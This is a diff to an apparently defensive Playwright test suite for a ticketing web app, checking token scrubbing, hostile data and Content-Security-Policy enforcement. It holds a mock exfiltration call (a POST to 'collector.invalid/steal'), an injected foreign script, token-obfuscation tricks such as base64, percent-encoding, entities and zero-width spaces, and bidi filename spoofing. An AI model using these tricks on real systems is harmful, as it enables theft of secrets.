@@ -25,12 +25,17 @@ import { SANDBOX, cspViolations, expect, test, type SandboxControl } from './sup
 const BIDI_CONTROLS = /[\u202A-\u202E\u2066-\u2069]/;
 const HUGE_NAME_CHARS = 50_000_000;
 
-async function withHostileData(sandbox: SandboxControl, spec: Record<string, boolean | number>): Promise<void> {
+async function withHostileData(
+  sandbox: SandboxControl,
+  spec: Record<string, boolean | number>,
+): Promise<void> {
   await sandbox.call('POST', 'hostile', spec);
 }
 
 async function tileTitle(page: Page, ticketId: bigint): Promise<string> {
-  return ticketTile(page, ticketId).first().evaluate((tile) => tile.textContent ?? '');
+  return ticketTile(page, ticketId)
+    .first()
+    .evaluate((tile) => tile.textContent ?? '');
 }
 
 test('the inspector scrubs a token that the service echoes in an answer, on screen and when copied', async ({
@@ -58,7 +63,11 @@ test('the inspector scrubs a token that the service echoes in an answer, on scre
   await expect(page.getByTestId('tickets.failure')).toBeVisible();
 
   await page.getByRole('button', { name: 'Инспектор запросов', exact: true }).click();
-  await page.getByTestId(/^inspector\.call\.\d+$/).filter({ hasText: 'app/tickets' }).first().click();
+  await page
+    .getByTestId(/^inspector\.call\.\d+$/)
+    .filter({ hasText: 'app/tickets' })
+    .first()
+    .click();
   const body = page.getByTestId('inspector.response.body');
   await expect(body).toContainText('Authorization: Bearer ***');
   await expect(body).toContainText('token=***');
@@ -73,7 +82,64 @@ test('the inspector scrubs a token that the service echoes in an answer, on scre
   }
 });
 
-test('two tickets sharing an id each get a tile of their own, and the counter agrees', async ({ page, sandbox }) => {
+test('the inspector scrubs the token however the service disguises it, and never shows 8 of its characters', async ({
+  page,
+  sandbox,
+  context,
+}) => {
+  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
+  await signIn(page);
+  const [token] = await tokensSeen(sandbox);
+  expect(token).toBeDefined();
+  const t = token!;
+  await openSettings(page);
+  await settingsSwitch(page, 'Отладка запросов').click();
+  await expect(page.getByTestId('top_banner')).toHaveText('Отладка запросов включена');
+  await backButton(page, 'settings').click();
+
+  const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
+  const disguises = [
+    b64(t),
+    b64(`Bearer ${t}`),
+    t.toUpperCase(),
+    [...t].map((c) => `%${c.charCodeAt(0).toString(16).padStart(2, '0')}`).join(''),
+    [...t].map((c) => `&#${c.charCodeAt(0)};`).join(''),
+    [...t].join('\u200B'),
+    t.slice(0, 8),
+    t.slice(-10),
+  ];
+  await sandbox.fault({
+    path: 'app/tickets',
+    status: 401,
+    contentType: 'text/plain; charset=utf-8',
+    body: disguises.map((d, i) => `line ${i}: ${d}`).join('\n'),
+  });
+  await page.getByTestId(`events.tile.${SHOWCASE_EVENT}`).click();
+  await expect(page.getByTestId('tickets.failure')).toBeVisible();
+
+  await page.getByRole('button', { name: 'Инспектор запросов', exact: true }).click();
+  await page
+    .getByTestId(/^inspector\.call\.\d+$/)
+    .filter({ hasText: 'app/tickets' })
+    .first()
+    .click();
+  await expect(page.getByTestId('inspector.response.body')).toContainText('line 7: ***');
+  await page.getByRole('button', { name: 'Копировать', exact: true }).click();
+  await expect(page.getByText('Скопировано')).toBeVisible();
+  const copied = await page.evaluate(() => navigator.clipboard.readText());
+  const shown = await page.locator('body').innerText();
+  for (const text of [copied, shown]) {
+    for (const [i, d] of disguises.entries()) expect([i, text.includes(d)]).toEqual([i, false]);
+    const folded = text.replace(/\u200B/g, '').toLowerCase();
+    for (let i = 0; i + 8 <= t.length; i++) expect(folded).not.toContain(t.slice(i, i + 8).toLowerCase());
+  }
+  for (let i = 0; i < disguises.length; i++) expect(copied).toContain(`line ${i}: ***`);
+});
+
+test('two tickets sharing an id each get a tile of their own, and the counter agrees', async ({
+  page,
+  sandbox,
+}) => {
   await withHostileData(sandbox, { duplicateIds: true });
   await signIn(page);
   await openEvent(page, HOSTILE_EVENT_ID);
@@ -111,7 +177,10 @@ test('a name with bidirectional overrides is drawn without them, and is found by
   expect(name).toBe('ИВАНОВexe.gnp Пётр');
 });
 
-test('a name of fifty million characters is drawn cut, in the tile and on the ticket page', async ({ page, sandbox }) => {
+test('a name of fifty million characters is drawn cut, in the tile and on the ticket page', async ({
+  page,
+  sandbox,
+}) => {
   // Decoding an answer of 50 MB takes its time on a busy machine; nothing here waits for a time.
   test.setTimeout(240_000);
   await withHostileData(sandbox, { hugeNameChars: HUGE_NAME_CHARS });
@@ -161,7 +230,9 @@ test('the page runs under its Content-Security-Policy, which refuses foreign scr
     script.src = 'https://scripts.invalid/x.js';
     document.head.appendChild(script);
     let fetched = 'sent';
-    await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(() => (fetched = 'refused'));
+    await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(
+      () => (fetched = 'refused'),
+    );
     return fetched;
   });
   expect(outcome).toBe('refused');
